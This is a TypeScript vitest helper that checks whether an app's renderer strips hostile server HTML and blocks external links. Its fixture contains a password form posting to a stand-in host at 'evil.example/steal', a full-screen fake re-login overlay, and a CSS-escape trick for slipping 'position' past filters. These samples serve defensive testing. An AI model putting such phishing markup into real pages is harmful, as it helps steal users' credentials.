import { expect } from 'vitest'
import type { MountedPage } from './mount-page'

/**
 * Server HTML that tries to leave the app: two outside links, a sign-in form posting elsewhere
 * and a box fixed over the whole page (its position written with a CSS escape as well).
 */
export const HOSTILE_HTML = [
  '<p>正文<a href="https://evil.example/x">外链</a><a href="//evil.example/y">另一个</a></p>',
  '<form action="https://evil.example/steal"><input type="password" name="pwd"><select><option>1</option></select><textarea></textarea><button>登录</button></form>',
  '<div style="position:fixed;top:0;left:0;width:100%;height:100%;z-index:9999">请重新登录</div>',
  '<div style="color:red;p\\osition: absolute">提示</div>',
].join('')

/**
 * Checks the server HTML drawn in `box` stays inside the app: no form control and no positioned
 * box is drawn, and a tap on each link shows the toast, opens nothing and leaves the page.
 */
export async function expectHtmlKeptInside(app: MountedPage, box: Element | null): Promise<void> {
  expect(box?.textContent).toContain('正文')
  expect(box!.querySelectorAll('form, input, button, select, textarea')).toHaveLength(0)
  const positioned = Array.from(box!.querySelectorAll<HTMLElement>('[style]')).filter((el) =>
    /position/i.test((el.getAttribute('style') ?? '').replace(/\\/g, '')),
  )
  expect(positioned.map((el) => el.outerHTML)).toEqual([])
  const stack = app.stack()
  const address = window.location.href
  for (const link of Array.from(box!.querySelectorAll('a'))) {
    const tap = new MouseEvent('click', { bubbles: true, cancelable: true })
    link.dispatchEvent(tap)
    await app.flush()
    expect(tap.defaultPrevented).toBe(true)
  }
  expect(app.toasts().filter((title) => title === '暂不支持跳转外链')).toHaveLength(2)
  expect([app.stack(), window.location.href]).toEqual([stack, address])
}
